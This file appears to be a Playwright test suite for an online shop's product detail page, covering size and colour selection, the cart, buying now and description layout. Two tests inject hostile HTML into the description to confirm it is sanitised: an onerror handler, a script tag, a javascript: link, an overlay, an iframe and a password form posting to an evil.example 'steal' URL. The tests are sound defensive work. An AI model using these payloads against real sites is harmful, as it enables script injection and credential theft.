/*
 * Drives the product detail page: picking colour and size, adding to the cart, buying at once, and
 * drawing the description down to its end. Opening a product loads a fresh document, so whatever a
 * test prepares, such as a login or a changed reply, has to be in place first. The two purchase
 * tests run under an account of their own, while the others open the page without logging in. Two
 * tests replace only the description in the detail reply and then look at what the page made of
 * it.
 */
import { expect, test } from '@playwright/test'
import { buyNow, newAccount, openApp, openProduct, tapUntil, topPage } from './helpers'

const DETAIL = 'pages/goods/goods_details/index'
const CART = 'pages/order_addcart/order_addcart'

test.describe('goods detail', () => {
  test('chooses colour and size, adds to the cart, and the cart tab lists the line', async ({
    page,
    request,
  }) => {
    // Registers a script that writes the login to storage as the document loads, so it must run
    // before openProduct. The account's own cart is what lets the badge and line counts below be
    // exactly 1.
    await newAccount(page, request, { prefix: '156' })
    const detail = await openProduct(page, 7)
    await expect(detail.locator('.gd-name')).toHaveText('连帽卫衣 加绒加厚 院系定制')
    // The first tap only opens the sheet; the same button, tapped again after the choice, adds to
    // the cart.
    await detail.getByRole('button', { name: '加入购物车' }).click()
    const sheet = detail.locator('.product-window')
    await expect(sheet).toHaveClass(/\bon\b/)
    await sheet.locator('.pw-chip', { hasText: '灰色' }).click()
    // Anchored because a plain string matches any part of the text: "XL" would also find an "XXL"
    // chip, and a click on two matches fails.
    await sheet.locator('.pw-chip', { hasText: /^\s*XL\s*$/ }).click()
    await expect(detail.locator('.gd-attr')).toHaveText('已选择：灰色,XL')
    // The size chart shows over the chosen size.
    await expect(sheet.locator('.pw-tip')).toContainText('衣长:cm')
    await tapUntil(detail.getByRole('button', { name: '加入购物车' }), page.getByText('添加购物车成功'))
    await expect(sheet).not.toHaveClass(/\bon\b/)
    await expect(detail.locator('.gd-footer__badge')).toHaveText('1')
    await detail.locator('.gd-footer__cart').click()
    // The locator is looked up at each use, so from here `detail` would find the cart page as
    // well.
    const cart = topPage(page)
    await expect(cart).toHaveAttribute('data-route', CART)
    await expect(cart.locator('.cart-line')).toHaveCount(1)
    await expect(cart.locator('.cart-line')).toContainText('灰色,XL')
  })

  test('buys now into order confirmation', async ({ page, request }) => {
    await newAccount(page, request, { prefix: '156' })
    const detail = await openProduct(page, 1)
    await buyNow(page, detail, '藏青', 'L')
    await expect(page).toHaveURL(/#\/pages\/goods\/order_confirm\/index\?orderNo=\w+/)
  })

  test('draws the description without scripts or handlers', async ({ page }) => {
    await page.route('**/api/front/product/detail/2*', async (route) => {
      // The real reply is fetched and one field swapped, so the rest of the page has its usual
      // data.
      const response = await route.fetch()
      const body = (await response.json()) as { data: { productInfo: { content: string } } }
      // The handler writes 1 and the script 2, so a leftover value tells which of them ran.
      body.data.productInfo.content =
        '<p>好面料</p><img src="x" onerror="window.__hit=1"><script>window.__hit=2</script>'
      await route.fulfill({ response, json: body })
    })
    await openApp(page, `${DETAIL}?id=2`)
    const html = topPage(page).locator('.gd-desc__html')
    await expect(html.locator('p', { hasText: '好面料' })).toBeVisible()
    await expect(html.locator('script')).toHaveCount(0)
    // The pattern matches even an empty value, so the attribute must be missing altogether.
    await expect(html.locator('img')).not.toHaveAttribute('onerror', /.*/)
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
  })

  test('draws nothing active of a hostile description', async ({ page }) => {
    await page.route('**/api/front/product/detail/2*', async (route) => {
      const response = await route.fetch()
      const body = (await response.json()) as { data: { productInfo: { content: string } } }
      body.data.productInfo.content = [
        '<p>好面料</p>',
        '<div style="position:fixed;inset:0;background:red;z-index:9999">盖住</div>',
        '<form action="https://evil.example/steal"><input name="pwd" value="1"></form>',
        '<iframe src="https://evil.example/"></iframe>',
        '<img src="x" onerror="window.__hit=1">',
        '<a href="javascript:window.__hit=2">点我</a>',
        '<a href="https://example.com/size">尺码表</a>',
      ].join('')
      await route.fulfill({ response, json: body })
    })
    await openApp(page, `${DETAIL}?id=2`)
    const html = topPage(page).locator('.gd-desc__html')
    // Waits for the description first: the zero count below would also pass on a page that is
    // still empty.
    await expect(html).toContainText('好面料')
    await expect(html.locator('form, input, iframe, script, [style], [onerror]')).toHaveCount(0)
    // The cover's text stays, as plain text in the flow.
    const cover = html.locator('div', { hasText: '盖住' }).last()
    expect(await cover.evaluate((el) => getComputedStyle(el).position)).toBe('static')
    const bad = html.locator('a', { hasText: '点我' })
    // At least one character is needed to match, so a missing href and an empty one both pass.
    await expect(bad).not.toHaveAttribute('href', /.+/)
    await expect(html.locator('a', { hasText: '尺码表' })).toHaveAttribute('href', 'https://example.com/size')
    await bad.dispatchEvent('click')
    // There is no event to wait for when nothing should happen, so a fixed pause gives a late
    // effect time to show.
    await page.waitForTimeout(300)
    expect(await page.evaluate(() => (window as { __hit?: number }).__hit)).toBeUndefined()
    await expect(topPage(page)).toHaveAttribute('data-route', DETAIL)
  })

  test("the description's end stays clear of the bottom bar", async ({ page }) => {
    const detail = await openProduct(page, 1)
    const scroller = detail.locator('.gd-scroll')
    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight))
    // Rounding up allows for a fractional scroll position: 1199.5 + 800 gives 1999.5, which counts
    // as the end of a height of 2000.
    await expect
      .poll(() => scroller.evaluate((el) => Math.ceil(el.scrollTop + el.clientHeight) >= el.scrollHeight))
      .toBe(true)
    const end = await detail.locator('.gd-desc__html').evaluate((el) => el.getBoundingClientRect().bottom)
    const bar = await detail.locator('.gd-footer').evaluate((el) => el.getBoundingClientRect().top)
    expect(end).toBeLessThanOrEqual(bar)
  })
})
